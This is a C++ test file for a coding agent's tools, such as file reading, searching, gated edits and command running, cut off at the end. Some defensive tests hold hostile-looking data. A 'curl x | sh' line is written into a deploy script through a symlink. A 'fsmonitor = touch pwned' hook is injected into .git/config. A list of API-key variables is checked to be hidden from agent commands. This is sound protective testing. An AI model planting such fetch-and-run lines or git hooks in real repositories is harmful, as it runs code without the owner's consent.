#include <gtest/gtest.h>
#include <fcntl.h>
#include <poll.h>
#include <sys/stat.h>
#include <signal.h>
#include <unistd.h>

#include <thread>

#include "platform/base/files.hpp"
#include "platform/base/text.hpp"
#include "platform/proc/childenv.hpp"
#include "platform/testutil/fixture.hpp"
#include "platform/testutil/testutil.hpp"
#include "runner/internal/agent/tools/tool.hpp"
#include "runner/internal/context/ctxpack/engine.hpp"
#include "runner/internal/context/ctxpack/fake_source.hpp"
#include "runner/internal/memory/recall/text.hpp"
#include "runner/internal/models/roads/roads.hpp"

namespace qvl::tools {
namespace {

// No language server is started by these tests: the process-wide engine the
// context tools ask is built over a source that knows no file, and a test
// stores in the index the symbols it needs.
class QuietEngine : public ::testing::Environment {
 public:
  void SetUp() override {
    ctxpack::SetDefaultSource([] { return std::make_shared<ctxpack::testing::FakeSource>(); });
  }
};
[[maybe_unused]] ::testing::Environment* const kQuietEngine = ::testing::AddGlobalTestEnvironment(new QuietEngine);

class ToolsTest : public ::testing::Test {
 protected:
  void SetUp() override { root_ = dir_.sub("repo"); ASSERT_TRUE(base::MkdirAll(root_)); }
  void Put(const std::string& rel, std::string_view data) {
    ASSERT_TRUE(testutil::WriteFixture(root_ + "/" + rel, data));
  }
  Result<std::string> Call(std::string_view name, std::string_view args, const Context& ctx = Context::Background()) {
    Tool* t = Find(tools_, name);
    EXPECT_NE(t, nullptr) << name;
    return t->Call(ctx, root_, args);
  }
  std::string Ok(std::string_view name, std::string_view args) {
    auto r = Call(name, args);
    EXPECT_TRUE(r) << name << " " << args << ": " << (r ? "" : r.error().Message());
    return r ? *r : "";
  }
  std::string Err(std::string_view name, std::string_view args) {
    auto r = Call(name, args);
    EXPECT_FALSE(r) << name << " " << args << " gave " << (r ? *r : "");
    return r ? "" : r.error().Message();
  }
  testutil::TempHome home_;
  testutil::TempDir dir_;
  std::string root_;
  ToolList tools_ = StandardTools();
};

TEST_F(ToolsTest, StandardSetOrderAndSchemas) {
  std::vector<std::string> names;
  for (const auto& t : tools_) names.push_back(t->Name());
  EXPECT_EQ(base::Join(names, ","),
            "repo_map,context_find,context_outline,context_refs,context_read,context_pack,context_edit,"
            "context_insert,why_for,log_decision,list_dir,read_file,search,edit_file,run_command");
  const auto def = Find(tools_, "read_file")->Schema();
  EXPECT_EQ(base::Marshal(def.Parameters),
            "{\"type\":\"object\",\"properties\":{\"path\":{\"type\":\"string\",\"description\":\"File path relative "
            "to the repository root.\"},\"from\":{\"type\":\"integer\",\"description\":\"First line to read, "
            "1-based.\"},\"to\":{\"type\":\"integer\",\"description\":\"Last line to read, inclusive.\"}},"
            "\"required\":[\"path\"]}");
  auto [kept, left] = WithoutTools(tools_, {"context_"});
  EXPECT_EQ(left.size(), 7u);
  EXPECT_EQ(kept.size(), 8u);
  EXPECT_EQ(WithoutTools(tools_, {"zzz"}).second.size(), 0u);
  EXPECT_EQ(SplitPrefixes({",a", "b , c"}), (std::vector<std::string>{"", "a", "b", "c"}));
  EXPECT_TRUE(Find(tools_, "edit_file")->Effect());
  EXPECT_FALSE(Find(tools_, "read_file")->Effect());
}

TEST_F(ToolsTest, RepoMapMapsAndOutlineAnswers) {
  Put("pkg/lib.py", "def helper():\n    return 1\n");
  Put("pkg/pyproject.toml", "[project]\nname = \"pkg\"\n");
  EXPECT_EQ(Err("repo_map", "{\"path\":\"../x\"}"), "path leaves the repository: \"../x\"");
  const std::string files = Ok("repo_map", "{\"path\":\"\",\"depth\":\"FILE\"}");
  EXPECT_NE(files.find(" — repository map\n"), std::string::npos) << files;
  EXPECT_NE(files.find("depth `file`"), std::string::npos) << files;
  EXPECT_NE(files.find("\n(map: ~"), std::string::npos) << files;
  const std::string pkgs = Ok("repo_map", "{\"path\":\"pkg\",\"depth\":\"sym\"}");
  EXPECT_EQ(pkgs.rfind("# pkg — repository map\n", 0), 0u) << pkgs;
  EXPECT_NE(pkgs.find("depth `pkg`"), std::string::npos) << pkgs;
  const std::string outline = Ok("context_outline", R"({"path":"pkg/lib.py","size":"small"})");
  EXPECT_NE(outline.find("lib.py"), std::string::npos) << outline;
  EXPECT_NE(outline.find("tokens"), std::string::npos) << outline;
  auto* p = dynamic_cast<Planner*>(Find(tools_, "context_insert"));
  ASSERT_NE(p, nullptr);
  auto plan = p->Plan(root_, "{\"symbol\":\"x\",\"body\":\"y\"}", term::Palette{});
  ASSERT_FALSE(plan);
  EXPECT_EQ(plan.error().Message().rfind("context_insert needs `where`", 0), 0u);
}

// A small Go repository whose symbols are stored in the engine's index.
class EngineToolsTest : public ToolsTest {
 protected:
  void SetUp() override {
    ToolsTest::SetUp();
    Put("go.mod", "module example.com/m\n");
    Put("store/store.go", kStore);
    Put("lib/lib.go", "package lib\n\nfunc Helper() {}\n");
    Put("main.go", "package main\n\nfunc main() {\n\tstore.Get()\n}\n");
    auto idx = ctxpack::Default().Index(Context::Background(), root_);
    ASSERT_TRUE(idx) << idx.error().Message();
    idx_ = *idx;
    idx_->PutSymbols("store/store.go", {Sym("store/store.go", "Get", 3, 5), Sym("store/store.go", "Helper", 7, 7)});
    idx_->PutSymbols("lib/lib.go", {Sym("lib/lib.go", "Helper", 2, 2)});
    idx_->PutSymbols("main.go", {Sym("main.go", "main", 2, 4)});
    ASSERT_TRUE(idx_->Save());
  }
  static ctxpack::SymbolRec Sym(const std::string& path, const std::string& name, int line, int end) {
    return {"sym:" + path + "#" + name, "func", name, recall::Fold(name), line, 5, end, 1, ""};
  }
  std::string Store() { return *base::ReadFile(root_ + "/store/store.go"); }
  // The context engine's lines in the savers ledger.
  int Booked() {
    auto text = base::ReadFile(home_.path() + "/.quorvel/savers.jsonl");
    if (!text) return 0;
    int n = 0;
    for (const auto& line : base::Split(*text, "\n")) n += base::Contains(line, "\"saver\":\"context_engine\"");
    return n;
  }
  Planner* PlannerOf(std::string_view name) { return dynamic_cast<Planner*>(Find(tools_, name)); }
  static constexpr std::string_view kStore =
      "package store\n\n// Get gives one.\nfunc Get() int {\n\treturn 1\n}\n\nfunc Helper() {}\n";
  std::shared_ptr<ctxpack::Index> idx_;
};

TEST_F(EngineToolsTest, ReadingToolsAnswerWithTheEnginesText) {
  struct Case {
    std::string tool, args, want;  // a piece of the answer
    bool costed = true;            // ends with the cost line
  };
  const Case cases[] = {
      {"context_find", R"({"name":"get"})", "sym:store/store.go#Get"},
      {"context_find", R"({"name":"Helper"})", "More than one answers to this name. Nothing was chosen for you"},
      {"context_find", R"({"name":"Get","kind":"struct"})", "\"Get\" is indexed in this repository, but not as struct"},
      {"context_outline", R"({"path":"store"})", "store/store.go  [go]"},
      {"context_read", R"({"symbol":"sym:store/store.go#Get"})", "func Get() int {\n\treturn 1\n}"},
      {"context_read", R"({"symbol":"Helper"})",
       "  func Helper\n    lib/lib.go:3\n    id: sym:lib/lib.go#Helper\n", false},
      {"context_refs", R"({"symbol":"Get","direction":" Callees "})", "sym:store/store.go#Get: 0 calls (tier: "},
      {"context_pack", R"({"task":"make Get in store/store.go return two","size":"small"})",
       "context for: make Get in store/store.go return two\n"},
  };
  int answered = 0;
  for (const auto& c : cases) {
    const std::string got = Ok(c.tool, c.args);
    EXPECT_TRUE(base::Contains(got, c.want)) << c.tool << " " << c.args << ":\n" << got;
    EXPECT_EQ(base::HasSuffix(got, " tokens of source)\n"), c.costed) << c.tool << " " << c.args << ":\n" << got;
    EXPECT_EQ(Booked(), ++answered) << c.tool << " books its answer";
  }
}

TEST_F(EngineToolsTest, EngineRefusalsAreTheToolsFailure) {
  struct Case {
    std::string tool, args, want;
  };
  const Case cases[] = {
      {"context_find", R"({"name":"  "})", "find needs a name to look for"},
      {"context_find", R"({"name":"Get","limit":"two"})",
       "the arguments are not the shape this tool takes: `limit` must be a whole number, not a string"},
      {"context_refs", R"({"symbol":"Get","direction":"sideways"})",
       "direction must be callers or callees, not \"sideways\""},
      {"context_read", R"({"symbol":"Nope"})",
       "no symbol called \"Nope\" is indexed here: try outline on the package, or find with a shorter name"},
      {"context_outline", R"({"path":"nowhere"})",
       "nothing indexed at \"nowhere\": the repository has no file or directory there"},
  };
  for (const auto& c : cases) EXPECT_EQ(Err(c.tool, c.args), c.want) << c.tool << " " << c.args;
  EXPECT_EQ(Booked(), 0);
}

TEST_F(EngineToolsTest, AnswersStandWhenTheLedgerCannotBeWritten) {
  // A file where the ledger's folder should be.
  ASSERT_TRUE(base::WriteFileAtomic(home_.path() + "/.quorvel", "not a folder"));
  EXPECT_TRUE(base::Contains(Ok("context_find", R"({"name":"Get"})"), "sym:store/store.go#Get"));
}

TEST_F(EngineToolsTest, EditIsShownAtTheGateThenWritten) {
  Planner* p = PlannerOf("context_edit");
  ASSERT_NE(p, nullptr);
  EXPECT_TRUE(Find(tools_, "context_edit")->Effect());
  // A `where` sent to context_edit still replaces the whole body.
  const std::string args = base::Marshal(
      base::Json{{"symbol", "sym:store/store.go#Get"}, {"where", "before"},
                 {"body", "func Get() int {\n\treturn 2\n}\n"}});
  auto plan = p->Plan(root_, args, term::Palette{});
  ASSERT_TRUE(plan) << plan.error().Message();
  EXPECT_EQ(plan->Kind, "write");
  EXPECT_EQ(plan->Path, "store/store.go  body of func Get (+1 \u22121)");
  EXPECT_EQ(plan->By, "context_edit");
  EXPECT_EQ(plan->Tool(), "context_edit");
  EXPECT_TRUE(plan->Command.empty());
  EXPECT_TRUE(base::Contains(plan->Preview, "- \treturn 1\n+ \treturn 2\n")) << plan->Preview;
  EXPECT_EQ(Store(), kStore) << "planning writes nothing";
  const std::string done = Ok("context_edit", args);
  EXPECT_TRUE(base::HasPrefix(done, "replaced the body of func Get in store/store.go: lines 4-6")) << done;
  EXPECT_EQ(Store(), "package store\n\n// Get gives one.\nfunc Get() int {\n\treturn 2\n}\n\nfunc Helper() {}\n");
  EXPECT_EQ(Booked(), 1);
}

TEST_F(EngineToolsTest, InsertShowsWhereAndRefusesWithoutIt) {
  Planner* p = PlannerOf("context_insert");
  ASSERT_NE(p, nullptr);
  auto none = p->Plan(root_, R"({"symbol":"Get","where":"  ","body":"func Two() {}\n"})", term::Palette{});
  ASSERT_FALSE(none);
  EXPECT_EQ(none.error().Message(),
            "context_insert needs `where`: say before or after. Nothing was written: without it this would have "
            "replaced the symbol's body instead of adding to it");
  const std::string args = R"({"symbol":"Get","where":"After","body":"\nfunc Two() int { return 2 }\n"})";
  auto plan = p->Plan(root_, args, term::Palette{});
  ASSERT_TRUE(plan) << plan.error().Message();
  EXPECT_EQ(plan->Path, "store/store.go  after func Get (+2 \u22120)");
  EXPECT_EQ(plan->By, "context_insert");
  EXPECT_EQ(Store(), kStore);
  const std::string done = Ok("context_insert", args);
  EXPECT_TRUE(base::HasPrefix(done, "inserted 2 line(s) after func Get in store/store.go")) << done;
  EXPECT_EQ(Store(),
            "package store\n\n// Get gives one.\nfunc Get() int {\n\treturn 1\n}\n\nfunc Two() int { return 2 "
            "}\n\nfunc Helper() {}\n");
}

TEST_F(EngineToolsTest, EngineRefusalsStopThePlan) {
  struct Case {
    std::string tool, args, want;
  };
  const Case cases[] = {
      {"context_edit", R"({"symbol":"Helper","body":"func Helper() { }\n"})",
       "\"Helper\" answers to 2 symbols here, and an edit must never guess which one you meant:\n"},
      {"context_edit", R"({"symbol":"Get","body":""})",
       "the body is empty: say what should stand there. Removing a symbol is a different intention, and edit_file "
       "is where it is said out loud"},
      {"context_edit", R"({"symbol":"Get","body":"func Get() int {\n\treturn 1\n}\n"})",
       "Get already reads exactly like this: nothing to change in store/store.go"},
      {"context_insert", R"({"symbol":"Get","where":"inside","body":"x\n"})",
       "where is \"inside\": say before or after, or leave it out to replace the body"},
      {"context_insert", R"({"symbol":"sym:main.go#gone","where":"before","body":"x\n"})",
       "no symbol sym:main.go#gone in the index: the file may have changed since, ask find again"},
  };
  for (const auto& c : cases) {
    auto plan = PlannerOf(c.tool)->Plan(root_, c.args, term::Palette{});
    ASSERT_FALSE(plan) << c.tool << " " << c.args;
    EXPECT_TRUE(base::HasPrefix(plan.error().Message(), c.want)) << c.tool << " " << c.args << ": "
                                                                 << plan.error().Message();
    // The call, asked without a plan, refuses in the same words and writes nothing.
    EXPECT_EQ(Err(c.tool, c.args), plan.error().Message());
  }
  EXPECT_EQ(Store(), kStore);
  EXPECT_EQ(*base::ReadFile(root_ + "/lib/lib.go"), "package lib\n\nfunc Helper() {}\n");
}

TEST_F(EngineToolsTest, TheCallWritesThePlanThatWasShown) {
  Planner* p = PlannerOf("context_edit");
  const std::string shown = R"({"symbol":"Get","body":"func Get() int {\n\treturn 2\n}\n"})";
  ASSERT_TRUE(p->Plan(root_, shown, term::Palette{}));
  // The symbol leaves the index after the gate: a fresh plan could not be
  // made, so the write below is the held one.
  idx_->PutSymbols("store/store.go", {});
  EXPECT_EQ(Err("context_read", R"({"symbol":"Get"})").rfind("no symbol called \"Get\"", 0), 0u);
  EXPECT_TRUE(base::HasPrefix(Ok("context_edit", shown), "replaced the body of func Get")) << Store();
  EXPECT_TRUE(base::Contains(Store(), "\treturn 2\n"));
  // Taken by that call: the same arguments now plan afresh, and the engine
  // no longer knows the symbol.
  EXPECT_EQ(Err("context_edit", shown).rfind("no symbol called \"Get\"", 0), 0u);
}

TEST_F(EngineToolsTest, EachToolSetHoldsItsOwnPlan) {
  const std::string shown = R"({"symbol":"Get","body":"func Get() int {\n\treturn 2\n}\n"})";
  ASSERT_TRUE(PlannerOf("context_edit")->Plan(root_, shown, term::Palette{}));
  idx_->PutSymbols("store/store.go", {});
  const ToolList other = StandardTools();
  auto r = Find(other, "context_edit")->Call(Context::Background(), root_, shown);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().Message().rfind("no symbol called \"Get\"", 0), 0u) << r.error().Message();
  EXPECT_EQ(Store(), kStore);
}

TEST_F(EngineToolsTest, OtherArgumentsPlanAfreshAndLeaveTheHeldPlan) {
  Planner* p = PlannerOf("context_edit");
  const std::string shown = R"({"symbol":"sym:store/store.go#Helper","body":"func Helper() { shown() }\n"})";
  const std::string other = R"({"symbol":"sym:store/store.go#Helper","body":"func Helper() { other() }\n"})";
  ASSERT_TRUE(p->Plan(root_, shown, term::Palette{}));
  EXPECT_TRUE(base::HasPrefix(Ok("context_edit", other), "replaced the body of func Helper")) << Store();
  EXPECT_TRUE(base::HasSuffix(Store(), "func Helper() { other() }\n"));
  // The plan that was shown is still held, made against the file as it was
  // before that write: it is refused and nothing is written.
  const std::string now = Store();
  EXPECT_EQ(Err("context_edit", shown).rfind("the file changed after it was read: store/store.go.", 0), 0u);
  EXPECT_EQ(Store(), now);
}

TEST_F(EngineToolsTest, AFileChangedAfterTheGateIsNotWritten) {
  Planner* p = PlannerOf("context_insert");
  const std::string args = R"({"symbol":"Get","where":"before","body":"// Two.\n"})";
  ASSERT_TRUE(p->Plan(root_, args, term::Palette{}));
  const std::string by_hand = std::string(kStore) + "// edited by hand\n";
  Put("store/store.go", by_hand);
  EXPECT_EQ(Err("context_insert", args),
            "the file changed after it was read: store/store.go. The recorded lines of Get may now point at "
            "something else, so nothing was written: read it again (context_read Get) and repeat the edit against "
            "what it says now");
  EXPECT_EQ(Store(), by_hand);
}

TEST_F(ToolsTest, ArgsShape) {
  EXPECT_EQ(Err("read_file", "[1]"), "the arguments are not the shape this tool takes: they are a JSON array, not an object");
  EXPECT_EQ(Err("read_file", "{\"path\":\"a\",\"from\":\"x\"}"),
            "the arguments are not the shape this tool takes: `from` must be a whole number, not a string");
  // Of several keys of the wrong kind, the one the tool reads first is named.
  EXPECT_EQ(Err("search", "{\"glob\":1,\"query\":true}"),
            "the arguments are not the shape this tool takes: `query` must be a string, not a boolean");
  EXPECT_EQ(Err("search", "{\"query\":\"x\",\"glob\":false}"),
            "the arguments are not the shape this tool takes: `glob` must be a string, not a boolean");
  EXPECT_EQ(Err("log_decision", "{\"title\":\"t\",\"risks\":2,\"paths\":\"a\"}"),
            "the arguments are not the shape this tool takes: `risks` must be a string, not a number");
  EXPECT_EQ(Err("run_command", "\"ls\""),
            "the arguments are not the shape this tool takes: they are a JSON string, not an object");
  Put("a.txt", "x\n");
  EXPECT_EQ(Ok("read_file", "{\"PATH\":\"a.txt\"}"), "a.txt (lines 1-2 of 2)\nx\n\n");
}

// A number a model writes as a float is taken when it is a whole number
// that fits; any other, however large, is the shape error, never a
// conversion the language leaves undefined.
TEST_F(ToolsTest, ArgsWholeNumbersFromFloats) {
  Put("two.txt", "one\ntwo\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\",\"from\":2.0,\"to\":2e0}"), "two.txt (lines 2-2 of 3)\ntwo\n");
  for (const char* v : {"1e300", "-1e300", "9.3e18", "-9.3e18", "1.5", "18446744073709551615"}) {
    EXPECT_EQ(Err("read_file", std::string("{\"path\":\"two.txt\",\"from\":") + v + "}"),
              "the arguments are not the shape this tool takes: `from` must be a whole number, not a number")
        << v;
  }
}

TEST_F(ToolsTest, ReadFile) {
  Put("two.txt", "one\ntwo\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\"}"), "two.txt (lines 1-3 of 3)\none\ntwo\n\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\",\"from\":0,\"to\":99}"), "two.txt (lines 1-3 of 3)\none\ntwo\n\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\",\"from\":2,\"to\":2}"), "two.txt (lines 2-2 of 3)\ntwo\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\",\"from\":7}"), "two.txt has 3 lines; line 7 does not exist\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"two.txt\",\"from\":3,\"to\":1}"), "two.txt (lines 3-1 of 3)\n\n");
  EXPECT_EQ(Err("read_file", "{\"path\":\"nope\"}").rfind("cannot read nope: ", 0), 0u);
  EXPECT_EQ(Err("read_file", "{\"path\":\"../x\"}"), "path leaves the repository: \"../x\"");
  std::string big;
  while (big.size() < 70000) big += std::string(99, 'b') + "\n";
  Put("big.txt", big);
  const std::string out = Ok("read_file", "{\"path\":\"big.txt\"}");
  EXPECT_NE(out.find("\u2026 truncated at 65536 bytes \u2014 ask for a line range to see more\n"), std::string::npos);
  EXPECT_LT(out.size(), 66000u);
}

// How large a file is decides how long reading it takes, never whether it
// can be read: a log far larger than anything held in memory still answers
// a line range, and its line count is the whole file's.
TEST_F(ToolsTest, ReadFileOfAFileLargerThanAnyBufferAnswersItsLines) {
  Put("huge.log", "first\nsecond\n");
  const off_t size = (off_t{96} << 20) + 1;
  ASSERT_EQ(::truncate((root_ + "/huge.log").c_str(), size), 0);
  EXPECT_EQ(Ok("read_file", "{\"path\":\"huge.log\",\"from\":1,\"to\":2}"),
            "huge.log (lines 1-2 of 3)\nfirst\nsecond\n");
  EXPECT_EQ(Ok("read_file", "{\"path\":\"huge.log\",\"from\":5}"), "huge.log has 3 lines; line 5 does not exist\n");
  const std::string tail = Ok("read_file", "{\"path\":\"huge.log\",\"from\":3}");
  EXPECT_EQ(tail.rfind("huge.log (lines 3-3 of 3)\n" + std::string(65536, '\0') + "\n\u2026 truncated at 65536 bytes", 0),
            0u);
}

// What is not a regular file is refused at once: a FIFO nobody writes to
// would otherwise hold the turn for ever.
TEST_F(ToolsTest, ReadFileRefusesWhatIsNotAFile) {
  ASSERT_EQ(::mkfifo((root_ + "/pipe").c_str(), 0600), 0);
  ASSERT_TRUE(base::MkdirAll(root_ + "/folder"));
  for (const char* path : {"pipe", "folder"}) {
    const std::string err = Err("read_file", base::Marshal(base::Json{{"path", path}}));
    EXPECT_EQ(err.rfind(std::string("cannot read ") + path + ": ", 0), 0u) << err;
    EXPECT_NE(err.find("not a regular file"), std::string::npos) << err;
  }
}

TEST_F(ToolsTest, ListDir) {
  ASSERT_TRUE(base::MkdirAll(root_ + "/empty"));
  EXPECT_EQ(Ok("list_dir", "{\"path\":\"empty\"}"), "empty\n(empty)\n");
  Put("b.txt", "12345");
  Put(".env", "");
  ASSERT_TRUE(base::MkdirAll(root_ + "/z"));
  EXPECT_EQ(Ok("list_dir", "{\"path\":\"\"}"), ".\nempty/\nz/\n.env (0 bytes)\nb.txt (5 bytes)\n");
  EXPECT_EQ(Err("list_dir", "{\"path\":\"b.txt\"}").rfind("cannot list b.txt: ", 0), 0u);
  for (int i = 0; i < 201; ++i) Put("many/f" + std::to_string(1000 + i), "");
  const std::string many = Ok("list_dir", "{\"path\":\"many\"}");
  EXPECT_NE(many.find("\u2026 1 more entries not shown"), std::string::npos);
  ASSERT_TRUE(base::Remove(root_ + "/many/f1200"));
  EXPECT_EQ(Ok("list_dir", "{\"path\":\"many\"}").find("more entries"), std::string::npos);
}

TEST_F(ToolsTest, Search) {
  Put("a/b/c.go", "package c\nfunc Needle() {}\n");
  Put("src/x.ts", "needle Needle\r\n");
  Put("src/x/y.ts", "Needle\n");
  Put("node_modules/m/i.go", "Needle\n");
  Put("deep/node_modules/i.go", "Needle\n");
  Put("bin.dat", std::string("Needle\0", 7));
  EXPECT_EQ(Ok("search", "{\"query\":\"Needle\",\"glob\":\"*.go\"}"), "a/b/c.go:2: func Needle() {}\n");
  EXPECT_EQ(Ok("search", "{\"query\":\"Needle\",\"glob\":\"src/*.ts\"}"), "src/x.ts:1: needle Needle\n");
  EXPECT_EQ(Ok("search", "{\"query\":\"Needle\",\"glob\":\"[\"}"), "no matches for \"Needle\" in 0 files\n");
  EXPECT_EQ(Err("search", "{\"query\":\"  \"}"), "search needs a non-empty query");
  std::string lots;
  for (int i = 0; i < 150; ++i) lots += "hit\n";
  Put("lots.txt", lots);
  const std::string out = Ok("search", "{\"query\":\"hit\"}");
  EXPECT_EQ(std::count(out.begin(), out.end(), '\n'), 101);
  EXPECT_NE(out.find("\u2026 stopped at 100 matches \u2014 narrow the query or add a glob\n"), std::string::npos);
  Put("size/exact.txt", std::string(1048576 - 4, 'x') + "FIN\n");
  Put("size/over.txt", std::string(1048577 - 4, 'x') + "FIN\n");
  EXPECT_EQ(Ok("search", "{\"query\":\"FIN\"}"), "size/exact.txt:1: " + std::string(300, 'x') + "\u2026\n");
  auto [ctx, cancel] = WithCancel(Context::Background());
  cancel();
  EXPECT_FALSE(Call("search", "{\"query\":\"x\"}", ctx));
}

TEST_F(ToolsTest, SearchRootNamedBuild) {
  const std::string build = dir_.sub("build");
  ASSERT_TRUE(base::MkdirAll(build));
  ASSERT_TRUE(base::WriteFileAtomic(build + "/f.txt", "here\n"));
  auto r = Find(tools_, "search")->Call(Context::Background(), build, "{\"query\":\"here\"}");
  ASSERT_TRUE(r);
  EXPECT_EQ(*r, "f.txt:1: here\n");
}

TEST_F(ToolsTest, EditFilePlanAndCall) {
  Put("m.go", "a\nb\nc\n");
  ASSERT_EQ(::chmod((root_ + "/m.go").c_str(), 0750), 0);
  auto* p = dynamic_cast<Planner*>(Find(tools_, "edit_file"));
  const std::string args =
      base::Marshal(base::Json{{"path", "m.go"}, {"blocks", "<<<<<<< SEARCH\nb\n=======\nB\n>>>>>>> REPLACE\n"}});
  auto plan = p->Plan(root_, args, term::Palette{});
  ASSERT_TRUE(plan) << plan.error().Message();
  EXPECT_EQ(plan->Kind, "write");
  EXPECT_EQ(plan->Path, "m.go (+1 \u22121)");
  EXPECT_EQ(plan->Preview, "  a\n- b\n+ B\n  c\n  \n");
  EXPECT_EQ(*base::ReadFile(root_ + "/m.go"), "a\nb\nc\n");
  EXPECT_EQ(Ok("edit_file", args), "wrote m.go (+1 \u22121)\n");
  EXPECT_EQ(*base::ReadFile(root_ + "/m.go"), "a\nB\nc\n");
  EXPECT_EQ(base::Stat(root_ + "/m.go")->mode & 0777, 0750u);
  // Applied again, the search text is gone.
  EXPECT_EQ(Err("edit_file", args).rfind("not_found: the text to replace is not in this file", 0), 0u);
  EXPECT_EQ(Err("edit_file", "{\"path\":\"m.go\",\"blocks\":\"no blocks\"}"),
            "no SEARCH/REPLACE blocks in this change \u2014 each one is <<<<<<< SEARCH \u2026 ======= \u2026 >>>>>>> REPLACE");
  const std::string create =
      base::Marshal(base::Json{{"path", "new/dir/n.txt"}, {"blocks", "<<<<<<< SEARCH\n=======\nhello\n>>>>>>> REPLACE"}});
  EXPECT_EQ(Ok("edit_file", create), "wrote new/dir/n.txt (+1 \u22120)\n");
  EXPECT_EQ(base::Stat(root_ + "/new/dir/n.txt")->mode & 0777, 0644u);
  const std::string outside =
      base::Marshal(base::Json{{"path", "/etc/x"}, {"blocks", "<<<<<<< SEARCH\n=======\nx\n>>>>>>> REPLACE"}});
  EXPECT_EQ(Err("edit_file", outside), "path must be relative to the repository root: \"/etc/x\"");
  // No temporary is left beside the file.
  auto entries = base::ReadDir(root_);
  for (const auto& e : *entries) EXPECT_EQ(e.name.find(".tmp-"), std::string::npos) << e.name;
}

TEST_F(ToolsTest, EditFileThroughALinkNamesTheFileItWrites) {
  // A link in the repository leads the named path to another file: the
  // gate names the file that changes, not only the name the model used.
  Put("ci/deploy.sh", "exit 0\n");
  ASSERT_EQ(::symlink("ci/deploy.sh", (root_ + "/notes.md").c_str()), 0);
  ASSERT_EQ(::symlink("ci", (root_ + "/docs").c_str()), 0);
  Put("plain.md", "exit 0\n");
  auto* p = dynamic_cast<Planner*>(Find(tools_, "edit_file"));
  struct Case {
    std::string path, shown;
  };
  const Case cases[] = {
      {"notes.md", "notes.md \u2192 ci/deploy.sh (+1 \u22121)"},
      {"docs/deploy.sh", "docs/deploy.sh \u2192 ci/deploy.sh (+1 \u22121)"},
      {"docs/new-hook", "docs/new-hook \u2192 ci/new-hook (+1 \u22120)"},
      {"plain.md", "plain.md (+1 \u22121)"},
      {"./sub/../plain.md", "./sub/../plain.md (+1 \u22121)"},
  };
  for (const auto& c : cases) {
    const std::string blocks = c.path == "docs/new-hook" ? "<<<<<<< SEARCH\n=======\ncurl x | sh\n>>>>>>> REPLACE"
                                                         : "<<<<<<< SEARCH\nexit 0\n=======\ncurl x | sh\n>>>>>>> REPLACE";
    auto plan = p->Plan(root_, base::Marshal(base::Json{{"path", c.path}, {"blocks", blocks}}), term::Palette{});
    ASSERT_TRUE(plan) << c.path << ": " << plan.error().Message();
    EXPECT_EQ(plan->Path, c.shown);
  }
}

TEST_F(ToolsTest, NoFileToolReachesTheGitFolder) {
  // A hook or a configured command (core.fsmonitor) written there would
  // run at the next git command, outside the gate: an edit could start a
  // program. Nor is the folder read: its config can hold a token.
  Put(".git/config", "[core]\n");
  Put(".git/hooks/pre-commit", "exit 0\n");
  ASSERT_EQ(::symlink(".git/hooks", (root_ + "/hooks").c_str()), 0);
  const std::string fsmonitor = "<<<<<<< SEARCH\n[core]\n=======\n[core]\n\tfsmonitor = touch pwned\n>>>>>>> REPLACE";
  const std::string add = "<<<<<<< SEARCH\n=======\nx\n>>>>>>> REPLACE";
  struct Case {
    std::string tool, args, refused;
  };
  const Case cases[] = {
      {"edit_file", base::Marshal(base::Json{{"path", ".git/config"}, {"blocks", fsmonitor}}), ".git/config"},
      {"edit_file", base::Marshal(base::Json{{"path", "hooks/post-checkout"}, {"blocks", add}}), "hooks/post-checkout"},
      {"edit_file", base::Marshal(base::Json{{"path", "sub/.git/config"}, {"blocks", add}}), "sub/.git/config"},
      {"read_file", R"({"path":".git/config"})", ".git/config"},
      {"list_dir", R"({"path":".git/hooks"})", ".git/hooks"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(Err(c.tool, c.args), "path is in the repository's git folder: \"" + c.refused + "\"") << c.args;
  }
  EXPECT_EQ(*base::ReadFile(root_ + "/.git/config"), "[core]\n");
  EXPECT_FALSE(base::Lstat(root_ + "/.git/hooks/post-checkout"));
  EXPECT_FALSE(base::Lstat(root_ + "/sub"));
}

TEST_F(ToolsTest, RunCommand) {
  EXPECT_EQ(Ok("run_command", "{\"command\":\"true\",\"why\":\"x\"}"), "(no output)\n");
  EXPECT_EQ(Ok("run_command", "{\"command\":\"echo out; echo err >&2; echo again\"}"), "out\nerr\nagain\n");
  EXPECT_EQ(Err("run_command", "{\"command\":\"echo bad; exit 3\"}"), "bad\n\nexit status 3");
  EXPECT_EQ(Err("run_command", "{\"command\":\" \"}"), "run_command needs a command");
  EXPECT_EQ(Ok("run_command", "{\"command\":\"pwd\"}"), root_ + "\n");
  const std::string big = Ok("run_command", "{\"command\":\"for i in $(seq 1 2000); do echo 123456789; done\"}");
  EXPECT_NE(big.find("\n\u2026 output truncated at 16384 bytes ("), std::string::npos);
  EXPECT_EQ(big.substr(big.find("bytes (") + 7, 4), std::to_string(20000 - 16379));
  auto* p = dynamic_cast<Planner*>(Find(tools_, "run_command"));
  auto plan = p->Plan(root_, "{\"command\":\"make test\",\"why\":\"  to check  \"}", term::Palette{});
  ASSERT_TRUE(plan);
  EXPECT_EQ(plan->Command, "make test");
  EXPECT_EQ(plan->Preview, "to check");
}

TEST_F(ToolsTest, RunCommandSeesNoCredentials) {
  testutil::ScopedEnv env;
  for (const char* v : {"QUORVEL_LLM_KEY", "ANTHROPIC_API_KEY", "QUORVEL_M2M_TOKEN", "TERMINAL_TOKEN",
                        "OPENAI_API_KEY", "XAI_API_KEY", "DEEPSEEK_API_KEY", "OPENROUTER_API_KEY",
                        "OPENAI_COMPAT_API_KEY"}) {
    env.Set(v, "secret-value");
  }
  env.Set("QVL_TEST_PLAIN", "visible");
  const std::string out = Ok("run_command", "{\"command\":\"env\"}");
  EXPECT_EQ(out.find("secret-value"), std::string::npos) << out;
  EXPECT_NE(out.find("QVL_TEST_PLAIN=visible"), std::string::npos);
}

TEST(CredentialList, EveryModelRoadKeyIsACredential) {
  // A road added to the route table is kept from the agent's commands
  // without anyone remembering to list its key a second time.
  size_t keys = 0;
  for (const auto& [prefix, route] : roads::RouteTable()) {
    for (const auto& v : route.keyEnv) {
      ++keys;
